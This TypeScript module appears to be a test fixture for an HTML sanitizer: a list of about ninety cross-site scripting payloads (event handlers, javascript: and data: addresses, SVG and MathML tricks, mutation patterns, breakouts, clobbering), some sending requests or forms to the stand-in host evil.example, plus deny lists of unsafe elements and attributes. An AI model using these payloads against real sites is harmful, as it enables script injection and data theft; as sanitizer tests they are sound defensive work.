/**
 * Markup and text that try to run script, navigate, submit or load something once they reach the
 * page: script elements, event handlers, script and data addresses, SVG and MathML, frames,
 * refreshes, base addresses, forms, style, entity-encoded and mixed-case spellings, mutation
 * (mXSS) patterns, breakouts from attributes, text areas, comments and CDATA, and clobbering.
 *
 * A payload that gets to run calls `window.__xss.push(id)` (some call `alert(id)` instead, and
 * the ones in frames reach the page through `parent`), so a page where nothing ran still has an
 * empty `window.__xss` and opened no dialog. Outside addresses point at `evil.example`, which a
 * test browser never reaches: a request for one shows up as an outside request. No payload
 * holds a NUL, which no XML feed can carry.
 */
export interface XssPayload {
  id: number;
  name: string;
  markup: string;
}

type Make = (hit: string, id: number) => string;

const PAYLOADS: readonly [name: string, make: Make][] = [
  // script elements
  ['script element', (h) => `<script>${h}</script>`],
  ['script element in mixed case', (h) => `<ScRiPt>${h}</sCrIpT>`],
  ['script from a data address', (h) => `<script src="data:text/javascript,${h}"></script>`],
  ['script split by a second "<"', (h) => `<<script>${h}//<</script>`],
  // event handlers
  ['img onerror', (h) => `<img src=x onerror=${h}>`],
  ['img onerror quoted, mixed case', (h) => `<IMG SRC="x" OnErRoR="${h}">`],
  [
    'img onerror written in decimal references',
    (_h, id) => `<img src=x onerror="&#95;&#95;xss.push(${id})">`,
  ],
  [
    'img onerror in hex references without semicolons',
    (_h, id) => `<img src=x onerror="&#x5f&#x5fxss.push(${id})">`,
  ],
  ['img srcset with a script address', (h) => `<img srcset="javascript:${h} 1x" onerror=${h}>`],
  ['img onerror calling alert', (_h, id) => `<img src=x onerror=alert(${id})>`],
  ['input autofocus onfocus', (h) => `<input autofocus onfocus=${h}>`],
  ['select autofocus onfocus', (h) => `<select autofocus onfocus=${h}></select>`],
  ['textarea autofocus onfocus', (h) => `<textarea autofocus onfocus=${h}></textarea>`],
  ['details ontoggle', (h) => `<details open ontoggle=${h}><summary>s</summary>d</details>`],
  ['body onload', (h) => `<body onload=${h}>`],
  ['frameset onload', (h) => `<frameset onload=${h}>`],
  ['marquee onstart', (h) => `<marquee onstart=${h}>m</marquee>`],
  ['video source onerror', (h) => `<video><source onerror=${h}></video>`],
  ['audio onerror', (h) => `<audio src=x onerror=${h}>`],
  [
    'div onmouseover over the whole page',
    (h) => `<div onmouseover=${h} style="position:fixed;inset:0">hover</div>`,
  ],
  [
    'link with a safe address and handlers',
    (h) => `<a href="https://ok.example/" onclick=${h} onmouseover=${h}>ok</a>`,
  ],
  ['custom element with handlers', (h) => `<x-foo onclick=${h} onfocus=${h} tabindex=1 autofocus>x</x-foo>`],
  ['isindex', (h) => `<isindex type=image src=1 onerror=${h}>`],
  // script, data and vbscript addresses
  ['javascript link', (h) => `<a href="javascript:${h}">link</a>`],
  ['javascript link in mixed case', (h) => `<a href="JaVaScRiPt:${h}">link</a>`],
  ['javascript link, first letter as a reference', (h) => `<a href="&#106;avascript:${h}">link</a>`],
  [
    'javascript link, every letter as a hex reference',
    (h) => `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${h}">link</a>`,
  ],
  ['javascript link with a tab inside', (h) => `<a href="java&#x09;script:${h}">link</a>`],
  [
    'javascript link after a space and a control character',
    (h) => `<a href=" &#x1;javascript:${h}">link</a>`,
  ],
  ['javascript link with &colon;', (h) => `<a href="javascript&colon;${h}">link</a>`],
  ['javascript link calling alert', (_h, id) => `<a href="javascript:alert(${id})">link</a>`],
  ['vbscript link', (h) => `<a href="vbscript:${h}">link</a>`],
  [
    'data link to a page',
    () => '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>',
  ],
  [
    'link that targets the app’s own window',
    () => '<a href="https://ok.example/" target="_self" ping="https://evil.example/p">ok</a>',
  ],
  // SVG and MathML
  ['svg onload', (h) => `<svg onload=${h}>`],
  ['svg onload calling confirm', (_h, id) => `<svg onload=confirm(${id})>`],
  ['svg script', (h) => `<svg><script>${h}</script></svg>`],
  ['svg script from a data address', (h) => `<svg><script href="data:,${h}"/></svg>`],
  ['svg animate onbegin', (h) => `<svg><animate onbegin=${h} attributeName=x dur=1s>`],
  [
    'svg link with xlink:href',
    (h) => `<svg><a xlink:href="javascript:${h}"><text x=20 y=20>x</text></a></svg>`,
  ],
  [
    'svg set turning href into script',
    (h) => `<svg><a><set attributeName=href to="javascript:${h}"/><text>y</text></a></svg>`,
  ],
  [
    'svg foreignObject with a handler',
    (h) => `<svg><foreignObject><img src=x onerror=${h}></foreignObject></svg>`,
  ],
  [
    'svg use of a data document',
    (h) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${h}'/></svg>#x"/></svg>`,
  ],
  ['MathML href', (h) => `<math href="javascript:${h}">click</math>`],
  [
    'MathML maction',
    (h) => `<math><maction actiontype="statusline" xlink:href="javascript:${h}">x</maction></math>`,
  ],
  // mutation (mXSS) patterns
  ['svg style holding markup', (h) => `<svg><style><img src=x onerror=${h}></style></svg>`],
  ['math style holding markup', (h) => `<math><style><img src=x onerror=${h}></style></math>`],
  ['mglyph in a table in mtext', (h) => `<math><mtext><table><mglyph><style><img src=x onerror=${h}>`],
  [
    'nested forms around math',
    (h) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${h}>`,
  ],
  [
    'noscript closing inside an attribute',
    (h) => `<noscript><p title="</noscript><img src=x onerror=${h}>">`,
  ],
  [
    'svg, p and style closing inside an attribute',
    (h) => `<svg></p><style><a id="</style><img src=1 onerror=${h}>">`,
  ],
  [
    'annotation-xml as HTML',
    (h) =>
      `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${h}></style></annotation-xml></math>`,
  ],
  ['template content', (h) => `<template><img src=x onerror=${h}></template>`],
  ['xmp content', (h) => `<xmp><img src=x onerror=${h}></xmp>`],
  ['plaintext swallowing the rest', (h) => `<plaintext><img src=x onerror=${h}>`],
  // frames and objects
  ['iframe with a script address', (h) => `<iframe src="javascript:parent.${h}"></iframe>`],
  ['iframe srcdoc with a script', (h) => `<iframe srcdoc="<script>parent.${h}</script>"></iframe>`],
  ['iframe srcdoc in references', (h) => `<iframe srcdoc="&lt;img src=x onerror=parent.${h}&gt;"></iframe>`],
  ['iframe of an outside page', () => '<iframe src="https://evil.example/frame"></iframe>'],
  ['object with a script address', (h) => `<object data="javascript:parent.${h}"></object>`],
  ['object of a data page', (h) => `<object data="data:text/html,<script>parent.${h}</script>"></object>`],
  ['embed with a script address', (h) => `<embed src="javascript:${h}">`],
  // navigation, base address, forms
  ['meta refresh to a script address', (h) => `<meta http-equiv="refresh" content="0;url=javascript:${h}">`],
  [
    'meta refresh to an outside page',
    () => '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  ],
  ['base with a script address', (h) => `<base href="javascript:${h}//"><a href="x">relative</a>`],
  ['base of an outside site', () => '<base href="https://evil.example/"><a href="/x">relative</a>'],
  [
    'form with a script action',
    (h) => `<form action="javascript:${h}"><input type=submit autofocus onfocus=${h}></form>`,
  ],
  ['button with a script formaction', (h) => `<form><button formaction="javascript:${h}">go</button></form>`],
  [
    'form posting outside',
    () => '<form action="https://evil.example/collect" method=post><input name=q value=x></form>',
  ],
  // style
  ['style attribute with a script address', (h) => `<div style="background:url(javascript:${h})">s</div>`],
  ['style expression', (h) => `<div style="width:expression(${h})">s</div>`],
  [
    'style attribute loading outside',
    () => '<div style="background-image:url(https://evil.example/x.png)">s</div>',
  ],
  ['style element importing outside', () => "<style>@import 'https://evil.example/x.css';</style>"],
  ['style sheet link', () => '<link rel=stylesheet href="https://evil.example/x.css">'],
  // breakouts
  ['attribute breakout with a double quote', (h) => `"><img src=x onerror=${h}>`],
  ['attribute breakout with a single quote', (h) => `'><svg onload=${h}>`],
  ['text area breakout', (h) => `</textarea><script>${h}</script>`],
  ['title breakout', (h) => `</title><script>${h}</script>`],
  ['CDATA breakout', (h) => `]]><script>${h}</script><![CDATA[`],
  ['comment breakout', (h) => `--><script>${h}</script><!--`],
  ['comment that ends at once', (h) => `<!--><img src=x onerror=${h}>-->`],
  ['tag left open', (h) => `<img src=x onerror=${h}//`],
  ['markup as references', (h) => `&lt;img src=x onerror=${h}&gt;`],
  ['markup as double references', (h) => `&amp;lt;script&amp;gt;${h}&amp;lt;/script&amp;gt;`],
  // leaving the item: the app's own classes, popovers, dialogs, background pictures
  ['the busy indicator’s class', () => '<div class="busy">covers every tap</div>'],
  [
    'the interstitial’s class on a link',
    () => '<a class="ad-interstitial" href="https://evil.example/">the whole screen is a link</a>',
  ],
  ['the panel’s classes', () => '<div class="panel panel-left open"><p class="nav-item">panel</p></div>'],
  ['the header bar’s class', (h) => `<div class="bar" onclick=${h}>a second header</div>`],
  [
    'a screen and a backdrop',
    () => '<section class="screen"><span class="panel-backdrop">s</span></section>',
  ],
  ['an open dialog', (h) => `<dialog open onclose=${h}>a modal box</dialog>`],
  [
    'a popover and its opener',
    () =>
      '<div popover="manual" popovertarget="x">pop</div><a popovertarget="x" popovertargetaction="show">show</a>',
  ],
  [
    'a background picture',
    () => '<table background="https://evil.example/bg.png"><tr><td background="x.png">cell</td></tr></table>',
  ],
  // clobbering the app's names
  [
    'elements named like the app’s',
    () =>
      '<form id="ads_content" name="ads_content"><img name="__xss" id="__xss"></form><a id="search" href="https://ok.example/">s</a>',
  ],
];

export const XSS_PAYLOADS: readonly XssPayload[] = PAYLOADS.map(([name, make], i) => ({
  id: i + 1,
  name,
  markup: make(`__xss.push(${i + 1})`, i + 1),
}));

/** Elements that can run script, load a document, submit, restyle the app or read as raw text. */
export const UNSAFE_ELEMENT_NAMES: readonly string[] = (
  'script style iframe frame frameset object embed applet form input button select textarea base meta ' +
  'link svg math template noscript noembed noframes xmp plaintext video audio source portal title dialog'
).split(' ');

/** Attributes that restyle, load, submit or clash with the app's own ids and classes. */
export const UNSAFE_ATTRIBUTE_NAMES: readonly string[] = [
  'style',
  'class',
  'background',
  'popover',
  'popovertarget',
  'popovertargetaction',
  'srcdoc',
  'srcset',
  'action',
  'formaction',
  'id',
  'name',
  'ping',
];
